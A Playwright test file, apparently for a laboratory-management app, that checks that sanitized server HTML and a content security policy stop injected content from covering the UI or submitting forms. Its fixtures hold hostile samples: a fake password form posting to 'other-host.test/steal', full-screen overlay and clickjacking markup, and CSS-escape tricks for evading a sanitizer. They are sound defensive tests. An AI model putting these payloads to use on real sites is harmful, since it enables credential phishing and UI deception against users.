import type { Locator, Page } from '@playwright/test'
import { expect, test, type FixtureControl } from './fixture'
import { openGallery } from './components-helpers'
import { coldStart, openTestPage, signedInPhone, visiblePage } from './session'

// a form that would send what the user types to another host
const fakeForm = [
  '<form action="http://other-host.test/steal" method="post">',
  '<input name="password" placeholder="密码"><select name="s"><option>甲</option></select><textarea name="t">说明</textarea>',
  '<button formaction="http://other-host.test/button">验证</button>',
  '</form>',
].join('')

// boxes that try to lie over the app, by inline style alone (all that highlight keeps of markup)
const inlineCovers = [
  '<span style="position:fixed;inset:0;z-index:2147483647;background:#f00;display:block">盖住</span>',
  '<span style="position:absolute;top:-3000px;left:-1000px;width:5000px;height:6000px;z-index:99;background:#ff0;display:block"></span>',
  '<span style="display:block;width:100vw;height:100vh;margin-top:-50vh;background:#0f0"></span>',
  '<span style="display:block;height:3000px;margin-top:-3000px;background:#0ff"></span>',
  '<span style="display:block;height:4000px;transform:translateY(-2000px);background:#f0f"></span>',
  // takes no room, and its own layer lies over what follows
  '<span style="display:block;height:4000px;margin-bottom:-4000px;transform:translateX(0);background:#808"></span>',
].join('')

// and, where style blocks are kept, by a restyled viewer and by rules of the record's own
const recordCovers = [
  '<style>:host{position:fixed!important;inset:0!important;z-index:2147483647!important;contain:none!important;overflow:visible!important;transform:translateY(-100px)!important;background:#f00!important}</style>',
  '<style>.cover{position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#00f}</style><div class="cover"></div>',
  '<p>正文在此</p>',
  inlineCovers,
].join('')

const formFields = ':is(form, input, button, select, textarea, [formaction])'

/** Whether the app's own element is what a tap at its centre reaches, once the page has come in and shows it. */
async function onTop(element: Locator): Promise<boolean> {
  // a tall record may push the element down: that is no cover
  await element.scrollIntoViewIfNeeded()
  return element.evaluate(async (own) => {
    await Promise.all((own.closest('.page-host')?.getAnimations() ?? []).map((animation) => animation.finished))
    const box = own.getBoundingClientRect()
    const hit = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2)
    return hit !== null && own.contains(hit)
  })
}

async function expectOnTop(page: Page, elements: Locator[]) {
  for (const element of elements) expect(await onTop(element), await element.evaluate((own) => own.outerHTML.slice(0, 80))).toBe(true)
  // the server content is shown, without a field to type into
  expect(await page.locator(`.page-host:visible :is(.vq-view-html, .highlight) ${formFields}`).count()).toBe(0)
}

// the record's own :host rules never reach the viewer that frames it
const expectViewerFramed = (page: Page) => expect(page.locator('.page-host:visible .vq-view-html').first()).toHaveCSS('position', 'static')

async function openDetail(page: Page, fixture: FixtureControl, path: string, data: unknown, route: string) {
  await fixture.script(path, { envelope: { result: 0, data } })
  await signedInPhone(page)
  await coldStart(page, `/#/${route}`)
  await expect(visiblePage(page)).toHaveAttribute('data-route', route.split('?')[0])
}

test.describe('server HTML stays inside its box', () => {
  const hostile = recordCovers + fakeForm
  const titleBar = (page: Page) => page.locator('[data-testid="title-bar"]:visible')

  test('in an announcement', async ({ page, fixture }) => {
    await openDetail(page, fixture, 'admin/cms/view_cms_announce', { id: 'an-1', title: '通知公告1', content: hostile }, 'pages/home/notice/notice-detail?id=an-1')
    const body = visiblePage(page).getByTestId('notice-body')
    await expect(body).toContainText('正文在此')
    await expect(body).toContainText('验证')
    await expectViewerFramed(page)
    await expectOnTop(page, [titleBar(page), visiblePage(page).getByTestId('notice-title')])
  })

  test('in an instrument\'s manual', async ({ page, fixture }) => {
    await openDetail(page, fixture, 'admin/eq/get_eq_info_detail/eq-1', { data: { id: 'eq-1', eqName: '气相色谱仪', operManualContent: hostile }, reses: [] }, 'pages/work/eq/eq-detail?id=eq-1')
    await expect(visiblePage(page).getByTestId('detail-manual')).toContainText('正文在此')
    await expectViewerFramed(page)
    await expectOnTop(page, [titleBar(page), visiblePage(page).getByTestId('detail-row').first()])
  })

  test('in a laboratory\'s features', async ({ page, fixture }) => {
    await openDetail(page, fixture, 'admin/basic/get_lab_detail', { id: 'lab-1', name: '化学实验室A101', labDetail: { feature: hostile } }, 'pages/work/lab/lab-detail?id=lab-1')
    await expect(visiblePage(page).getByTestId('tab-pane').first()).toContainText('正文在此')
    await expectViewerFramed(page)
    await expectOnTop(page, [titleBar(page), visiblePage(page).getByTestId('detail-row').first()])
  })

  const searchRoute = 'admin/cms/lab_full_text_search'
  const hits = [{ bizCode: 'com_vq_basic_model_lab', bizId: 'lab-1', bizName: '实验室', content1: `安全${inlineCovers}${fakeForm}`, content2: '正文', createTime: '2026-05-01 09:30:00' }]

  async function openSearch(page: Page, route: string) {
    await openTestPage(page, `/#/pages/__test__/opener?route=${encodeURIComponent(route)}`)
    await page.getByTestId('opener-open').click()
    await expect(visiblePage(page)).toHaveAttribute('data-route', route.slice(1).split('?')[0])
    return visiblePage(page)
  }

  test('in the global search\'s suggestions and results', async ({ page, fixture }) => {
    await fixture.script(searchRoute, { envelope: { result: 0, data: hits } }, { envelope: { result: 0, data: hits, count: 1 } })
    const host = await openSearch(page, '/pages/home/global-search')
    await host.getByTestId('search-box').pressSequentially('安全')
    await expect(host.getByTestId('suggest-row')).toHaveCount(1)
    await expectOnTop(page, [host.getByTestId('search-box'), host.getByTestId('search-go'), host.getByTestId('suggest-row').getByText('实验室')])
    await host.getByTestId('search-go').click()
    await expect(host.getByTestId('result-card')).toHaveCount(1)
    await expect(host.getByTestId('result-title')).toContainText('验证')
    await expectOnTop(page, [host.getByTestId('search-box'), host.getByTestId('search-refresh'), host.getByTestId('result-tag'), host.getByTestId('result-body')])
  })

  test('in the search results page', async ({ page, fixture }) => {
    await fixture.script(searchRoute, { envelope: { result: 0, data: hits, count: 1 } })
    const host = await openSearch(page, `/pages/home/search-result?keyWord=${encodeURIComponent('安全')}`)
    await expect(host.getByTestId('result-card')).toHaveCount(1)
    await expectOnTop(page, [host.getByTestId('header-mid-search'), host.getByTestId('header-refresh'), host.getByTestId('result-tag'), host.getByTestId('result-body')])
  })
})

test('highlight reads inline styles as the browser does: capitals, escapes and comments hide no overlay', async ({ page }) => {
  const styles = ['POSITION:FIXED;color:red', 'posi\\74ion:fixed;color:red', 'z-index/**/:9;color:red', 'height:100\\76 h;color:red', 'WIDTH:50VW;color:red']
  const content = styles.map((style, at) => `<i data-testid="styled-${at}" style="${style}">x</i>`).join('')
  const stage = await openGallery(page, { name: 'highlight', props: { content, keys: 'x' } })
  for (const at of styles.keys()) {
    const styled = stage.getByTestId(`styled-${at}`)
    await expect(styled).toHaveCSS('color', 'rgb(255, 0, 0)')
    expect(await styled.evaluate((element) => [element.style.position, element.style.zIndex, element.style.height, element.style.width])).toEqual(['', '', '', ''])
  }
})

test('the content security policy refuses to send any form', async ({ page }) => {
  await page.goto('/')
  await expect(page.getByTestId('splash')).toHaveCount(0)
  const sent: string[] = []
  page.on('request', (request) => {
    if (request.url().includes('/__form-target')) sent.push(request.url())
  })
  const start = page.url()
  const violated = await page.evaluate(
    () =>
      new Promise<string>((done) => {
        document.addEventListener('securitypolicyviolation', (event) => done(event.violatedDirective))
        const form = document.createElement('form')
        form.action = '/__form-target'
        form.method = 'post'
        document.body.append(form)
        // after the answer of this call, so that a navigation would not cut it off
        setTimeout(() => form.submit(), 0)
        setTimeout(() => done('none'), 2000)
      }),
  ).catch(() => 'navigated')
  expect(violated).toBe('form-action')
  expect(sent).toEqual([])
  expect(page.url()).toBe(start)
})
